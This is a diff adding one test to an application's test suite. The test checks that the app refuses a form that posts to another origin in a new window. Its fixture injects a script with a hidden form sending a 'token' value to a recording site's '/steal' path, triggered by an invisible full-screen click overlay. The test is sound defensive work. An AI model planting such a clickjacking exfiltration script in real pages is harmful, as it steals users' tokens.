@@ -61,6 +61,21 @@ class FormTest(harness.AppTestCase):
                 end(self, app)
 
 
+    def test_a_form_to_another_origin_in_a_new_window_is_refused_too(self):
+        site = RecordingSite(self)
+        script = ('document.body.insertAdjacentHTML("beforeend", \'<form id="f" method="post" target="_blank" '
+                  f'action="{site.url}/steal"><input name="token" value="secret"></form><div id="send" '
+                  'style="position:fixed;left:0;top:0;width:100%;height:100%"></div>\');'
+                  'document.getElementById("send").onclick = () => document.getElementById("f").submit();')
+        app, window = start_dashboard(self, ONCE.format(script))
+        click_in(self, window)
+        app.wait_for_line(f"[drovek-server-app] 拒绝向其他网站提交表单: {site.url}/steal")
+        settle()
+        self.assertEqual(site.paths, [])
+        self.assertEqual(self.opener_arguments(), [])
+        assert_on_dashboard(self, app, window)
+
+
 class FrameTest(harness.AppTestCase):
     def test_frames_of_other_origins_are_not_loaded_and_own_frames_are(self):
         site = RecordingSite(self)
